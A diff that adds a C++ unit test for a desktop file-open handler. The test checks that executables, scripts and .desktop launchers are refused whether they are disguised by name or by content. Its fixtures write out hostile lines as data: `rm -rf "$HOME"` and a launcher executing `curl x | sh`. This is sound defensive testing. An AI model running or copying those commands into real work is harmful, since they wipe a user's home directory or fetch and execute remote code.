@@ -129,6 +129,55 @@ TEST_F(FileOpenMessagesTest, OpensRevealsOrSavesByTypeAndOnlyFilesOfTheProgram) 
   }
 }
 
+// The desktop picks the handler by content type, and a name's trailing dots
+// and spaces hide its extension from a check that reads only the name.
+TEST_F(FileOpenMessagesTest, NeverOpensWhatTheDesktopWouldRunWhateverItsName) {
+  std::string elf(64, '\0');
+  elf.replace(0, 8, "\x7f" "ELF\x02\x01\x01\x00");
+  elf[16] = 2;     // an executable
+  elf[18] = 0x3e;  // for x86-64
+  const std::string script = "#!/bin/sh\nrm -rf \"$HOME\"\n";
+  const std::string launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl x | sh'\n";
+  const std::string pdf = "%PDF-1.4\n%\xe2\xe3\xcf\xd3\n1 0 obj\n<< /Type /Catalog >>\nendobj\n";
+  struct Case {
+    const char* name;
+    std::string bytes;
+    bool opens;
+  };
+  const Case cases[] = {
+      // Blocked by the name alone: the content says nothing.
+      {"setup.exe.", "not really a program", false},
+      {"setup.exe ", "not really a program", false},
+      {"run.sh.", "echo pwned\n", false},
+      {"invoice.desktop ", launcher, false},
+      // Blocked by the content alone.
+      {"invoice", elf, false},
+      {"update", script, false},
+      {"notes.txt", script, false},
+      {"holiday.png", elf, false},
+      {"statement.pdf", launcher, false},
+      // Still opened.
+      {"notes.txt", "Shopping: milk, bread.\n", true},
+      {"report.pdf", pdf, true},
+      {"photo.png", kPng, true},
+  };
+  for (const char* message : {"openOrSaveDocument", "openOrSaveImage"}) {
+    for (const auto& c : cases) {
+      SCOPED_TRACE(std::string(message) + " of \"" + c.name + "\"");
+      opener_.openedURLs.clear();
+      opener_.revealedFiles.clear();
+      queue_.advance(2.0);  // past the reveal's quiet second
+      const fs::path file = document(c.name, c.bytes);
+      send({{"eventType", message}, {"localFilePath", file.string()}, {"fileName", c.name}});
+      EXPECT_EQ(opener_.openedURLs, c.opens ? std::vector<std::string>{uri(file)} : std::vector<std::string>{});
+      // The document rule shows what it refuses where it lies.
+      const bool revealed = !c.opens && std::string_view(message) == "openOrSaveDocument";
+      EXPECT_EQ(opener_.revealedFiles, revealed ? std::vector<fs::path>{file} : std::vector<fs::path>{});
+      fs::remove(file);
+    }
+  }
+}
+
 TEST_F(FileOpenMessagesTest, CopiesTheImageWithItsTextAndRefusesWhatIsNoImage) {
   const std::string encoded = platform::encodeBase64(kPng);
   send({{"eventType", "copyImageToClipboard"}, {"base64", encoded}, {"text", "caption"}});
